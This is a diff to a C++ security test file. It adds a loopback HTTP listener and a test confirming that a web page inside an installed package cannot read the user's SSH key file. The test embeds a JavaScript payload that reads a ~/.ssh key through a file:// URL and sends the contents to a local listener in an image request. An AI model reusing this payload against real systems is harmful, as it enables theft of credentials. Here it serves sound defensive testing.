@@ -17,7 +17,13 @@
 #include <map>
 #include <memory>
 #include <set>
+#include <arpa/inet.h>
+#include <atomic>
 #include <dlfcn.h>
+#include <mutex>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
 #include <fcntl.h>
 #include <spawn.h>
 #include <sstream>
@@ -2645,6 +2651,105 @@ TEST_F(PackageQuestionTest, APackageDeeperThanTheWalksReachIsRefused) {
         << app->out() << app->err();
     EXPECT_FALSE(fs::exists(packages() / "Deep"));
     EXPECT_FALSE(fs::exists(marker_));
+    app->terminate();
+    EXPECT_EQ(app->wait(60s), 0);
+}
+
+// A listener on 127.0.0.1 that answers every request with an empty page and
+// keeps the request lines: where a page would send what it read.
+class LoopbackListener {
+public:
+    LoopbackListener() {
+        fd_ = socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t n = sizeof a;
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr *>(&a), n) != 0 || listen(fd_, 16) != 0 ||
+            getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &n) != 0)
+            return;
+        port_ = ntohs(a.sin_port);
+        thread_ = std::thread([this] { serve(); });
+    }
+    ~LoopbackListener() {
+        stop_ = true;
+        if (thread_.joinable()) thread_.join();
+        if (fd_ >= 0) close(fd_);
+    }
+    int port() const { return port_; }
+    std::vector<std::string> requests() {
+        std::lock_guard<std::mutex> hold(mutex_);
+        return requests_;
+    }
+
+private:
+    void serve() {
+        while (!stop_) {
+            pollfd p{fd_, POLLIN, 0};
+            if (poll(&p, 1, 100) <= 0) continue;
+            int c = accept(fd_, nullptr, nullptr);
+            if (c < 0) continue;
+            char buf[4096];
+            ssize_t got = recv(c, buf, sizeof buf - 1, 0);
+            if (got > 0) {
+                std::string text(buf, size_t(got));
+                std::lock_guard<std::mutex> hold(mutex_);
+                requests_.push_back(text.substr(0, text.find('\r')));
+            }
+            const char reply[] = "HTTP/1.0 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
+            send(c, reply, sizeof reply - 1, MSG_NOSIGNAL);
+            close(c);
+        }
+    }
+    int fd_ = -1, port_ = 0;
+    std::atomic<bool> stop_{false};
+    std::mutex mutex_;
+    std::vector<std::string> requests_;
+    std::thread thread_;
+};
+
+// A package the user put in the Packages folder (no native code, so enabled
+// with no question) whose start-up patcher shows the package's own page; the
+// page reads the user's key file by XMLHttpRequest and sends what it read to a
+// server on 127.0.0.1. The page gets nothing: the server hears only that it
+// was refused, never the key.
+TEST_F(PackageQuestionTest, APageOfAnInstalledPackageReadsNoLocalFile) {
+    LoopbackListener server;
+    ASSERT_GT(server.port(), 0);
+    const fs::path key = temp_ / "home" / ".ssh" / "id_test";
+    fs::create_directories(key.parent_path());
+    std::ofstream(key) << "the secret key";
+    const fs::path pkg = packages() / "Pages";
+    fs::create_directories(pkg / "init");
+    fs::create_directories(pkg / "docs");
+    std::ofstream(pkg / "package-info.json") << R"({"name": "Pages", "version": "1.0.0"})";
+    const std::string to = "http://127.0.0.1:" + std::to_string(server.port());
+    std::ofstream(pkg / "docs" / "page.html")
+        << "<html><body><script>"
+           "var r = new XMLHttpRequest();"
+           "function tell(what) { new Image().src = '" + to + "/' + what; }"
+           "r.onload = function () { tell(r.responseText ? 'leak?d=' + encodeURIComponent(r.responseText) : 'refused'); };"
+           "r.onerror = function () { tell('refused'); };"
+           "try { r.open('GET', 'file://" + key.string() + "'); r.send(); } catch (e) { tell('refused'); }"
+           "</script></body></html>";
+    std::ofstream(pkg / "init" / "pages.kivpat") << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
+        {"box": {"id": "w", "kivclass": "jweb", "url": "file://)" << (pkg / "docs" / "page.html").string() << R"(",
+                 "patching_rect": [10, 10, 300, 200]}}]}})";
+    write_patcher(temp_ / "doc", "up.kivpat", "up");
+    auto app = run({(temp_ / "doc" / "up.kivpat").string()}, "pages");
+    ASSERT_TRUE(app->wait_for_line("up: bang", 120s)) << app->out() << app->err();
+    auto told = [&] {
+        for (const std::string &r : server.requests())
+            if (r.find("/refused") != std::string::npos || r.find("/leak") != std::string::npos) return true;
+        return false;
+    };
+    for (auto end = Clock::now() + 90s; !told() && Clock::now() < end;) std::this_thread::sleep_for(200ms);
+    const std::vector<std::string> requests = server.requests();
+    std::string heard;
+    for (const std::string &r : requests) heard += r + "\n";
+    EXPECT_TRUE(told()) << "the package's page did not run\n" << app->out() << app->err();
+    EXPECT_EQ(heard.find("/leak"), std::string::npos) << heard;
+    EXPECT_EQ(heard.find("secret"), std::string::npos) << heard;
     app->terminate();
     EXPECT_EQ(app->wait(60s), 0);
 }
